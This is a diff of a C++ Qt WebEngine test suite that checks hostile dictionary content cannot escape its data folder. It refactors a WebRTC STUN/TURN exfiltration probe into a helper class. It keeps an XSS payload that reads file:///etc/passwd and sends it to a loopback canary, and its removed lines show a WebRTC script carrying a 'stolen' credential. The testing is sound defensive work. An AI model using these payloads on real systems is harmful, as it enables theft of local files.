@@ -3,6 +3,7 @@
 // point out of their folders. Nothing may leave the data folder: no request
 // reaches the network or a file outside it, and nothing outside it is read
 // or played.
+#include "support/PeerConnectionProbe.h"
 #include "support/TestSupport.h"
 #include "app/AppValues.h"
 #include "ui/Forms.h"
@@ -20,8 +21,6 @@
 #include <QMouseEvent>
 #include <QTcpServer>
 #include <QTcpSocket>
-#include <QNetworkDatagram>
-#include <QUdpSocket>
 #include <QWebEnginePage>
 #include <QWebEngineProfile>
 #include <gtest/gtest.h>
@@ -36,29 +35,13 @@ bool WriteFile(const QString& path, const QByteArray& bytes)
 
 QString Sql(QString value) { return "'" + value.replace("'", "''") + "'"; }
 
-// Page script that tries WebRTC in every way a page has: STUN and TURN over
-// UDP to udpPort, TURN over TCP to tcpPort, from the page's own window and
-// from a frame it makes. The TURN user name carries what a page would steal.
-QString PeerConnectionAttempt(quint16 udpPort, quint16 tcpPort)
-{
-    return QString("<script>function rtc(w){try{var p=new w.RTCPeerConnection({iceServers:["
-                   "{urls:`stun:127.0.0.1:%1`},{urls:`turn:127.0.0.1:%1?transport=udp`,username:`stolen`,credential:`c`},"
-                   "{urls:`turn:127.0.0.1:%2?transport=tcp`,username:`stolen`,credential:`c`}]});"
-                   "p.createDataChannel(`x`);p.createOffer().then(function(o){return p.setLocalDescription(o)})}catch(e){}}"
-                   "rtc(window);var f=document.createElement(`iframe`);document.documentElement.appendChild(f);"
-                   "rtc(f.contentWindow);</script>")
-        .arg(udpPort)
-        .arg(tcpPort);
-}
-
 class HostileContent : public ::testing::Test {
 protected:
     // Anything that gets out knocks here.
     QTcpServer canary;
     int knocks = 0;
-    // STUN and TURN over UDP land here.
-    QUdpSocket udpCanary;
-    int datagrams = 0;
+    // Peer connections knock here.
+    PeerConnectionProbe peers;
     std::unique_ptr<FixtureDataFolder> data;
     QString tracePath;
     QString secret;
@@ -73,13 +56,7 @@ protected:
             delete canary.nextPendingConnection();
         });
         const QString out = QString("http://127.0.0.1:%1/").arg(canary.serverPort());
-        ASSERT_TRUE(udpCanary.bind(QHostAddress::LocalHost, 0));
-        QObject::connect(&udpCanary, &QUdpSocket::readyRead, [this] {
-            while (udpCanary.hasPendingDatagrams()) {
-                udpCanary.receiveDatagram();
-                ++datagrams;
-            }
-        });
+        ASSERT_TRUE(peers.ok());
 
         // An unquoted attribute value ends at a blank or ">": the payload has neither.
         letterSet = "b<img src=x onerror=fetch(`file:///etc/passwd`).then(function(r){return(r.text())}).then(function(t){fetch(`" + out + "ls?`+t)})>";
@@ -103,7 +80,7 @@ protected:
             " ('a', 'e', 2, 'linked', 'linked')," + QString(" (%1, 'A', 3, 'v_b', 'v_b')").arg(Sql(letterSet)),
             "insert into jwords values (" + Sql(word) + ", '(dOg)', " + Sql(meaning) + ", 'a', 'A', 'D01'),"
             " ('..', '(dOt)', 'dots', 'a', 'A', 'D02'), ('linked', '(lInk)', 'link', 'a', 'A', 'D03'),"
-            " ('peer', '(pIr)', " + Sql("peer" + PeerConnectionAttempt(udpCanary.localPort(), canary.serverPort())) + ", 'a', 'A', 'D04')",
+            " ('peer', '(pIr)', " + Sql("peer" + peers.Html()) + ", 'a', 'A', 'D04')",
         }));
 
         // A recording and a rule page outside the data folder, reached by
@@ -187,18 +164,18 @@ TEST_F(HostileContent, PeerConnectionsGetNowhere)
 {
     // The meaning's attempt is on screen since the window opened; gathering
     // starts at once and retries for seconds.
-    WaitUntil([&] { return datagrams > 0 || knocks > 0; }, 4000);
-    EXPECT_EQ(datagrams, 0) << "STUN or TURN over UDP left the page";
-    EXPECT_EQ(knocks, 0) << "TURN over TCP left the page";
+    WaitUntil([&] { return peers.anything(); }, 4000);
+    EXPECT_EQ(peers.datagrams(), 0) << "STUN or TURN over UDP left the page";
+    EXPECT_EQ(peers.reached(), QStringList()) << "ways out of the page over TCP";
 
     // The same attempt in a page of a plain profile does get out (over TCP: no
     // UDP leaves any page of the program's engine): the engine runs with
     // loopback allowed for peer connections, so the attempt above was real.
     QWebEngineProfile plain;
     QWebEnginePage page(&plain);
-    page.setHtml("<html><body>" + PeerConnectionAttempt(udpCanary.localPort(), canary.serverPort()) + "</body></html>",
-        QUrl("http://127.0.0.1/"));
-    EXPECT_TRUE(WaitUntil([&] { return datagrams > 0 || knocks > 0; }, 10000)) << "no attempt reached a listener: the test proves nothing";
+    page.setHtml("<html><body>" + peers.Html() + "</body></html>", QUrl("http://127.0.0.1/"));
+    EXPECT_TRUE(WaitUntil([&] { return peers.reached().contains("index"); }, 10000))
+        << "no attempt reached a listener: the test proves nothing";
 }
 
 TEST_F(HostileContent, RulePagesCannotReachOutEither)
